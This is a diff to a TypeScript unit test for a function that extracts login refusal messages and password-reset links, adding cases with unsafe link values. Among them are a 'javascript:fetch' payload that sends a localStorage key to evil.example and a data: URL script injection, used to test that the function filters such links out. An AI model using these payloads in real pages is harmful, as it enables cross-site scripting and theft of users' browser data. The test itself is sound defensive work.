@@ -1,8 +1,10 @@
-import { refusalMessageOf } from './loginRefusal';
+import { refusalMessageOf, type RefusalMessage } from './loginRefusal';
+
+type Case = [string, string | undefined, RefusalMessage | undefined];
 
 describe('refusalMessageOf', () => {
   const link = 'https://shop.example/membership-login/password-reset/';
-  it.each([
+  it.each<Case>([
     ['<strong>ERROR</strong>: Wrong Username or Password', undefined, undefined],
     [
       `ERROR: The password you entered for the email address <b>a@b.c</b> is incorrect. <a href="${link}">Lost?</a>`,
@@ -20,6 +22,25 @@ describe('refusalMessageOf', () => {
         text: 'The password you entered for the email address x is incorrect.',
         title: 'Forgot Password',
         link: 'https://cut.example/reset',
+      },
+    ],
+    ...[
+      'javascript:fetch(`//evil.example/${localStorage.key(0)}`)',
+      '//evil.example/reset',
+      '/membership-login/password-reset/',
+      'data:text/html,<script>alert(1)</script>',
+    ].map((unsafe): Case => [
+      `The password you entered for the email address <b>a@b.c</b> is incorrect. <a href="${unsafe}">Lost?</a>`,
+      'a@b.c',
+      { text: 'The password you entered for the email address a@b.c is incorrect.' },
+    ]),
+    [
+      'The password you entered for the email address a@b.c <a href="http://other-site">Lost?</a>',
+      'a@b.c',
+      {
+        text: 'The password you entered for the email address a@b.c is incorrect.',
+        title: 'Forgot Password',
+        link: 'http://other-site/',
       },
     ],
     [
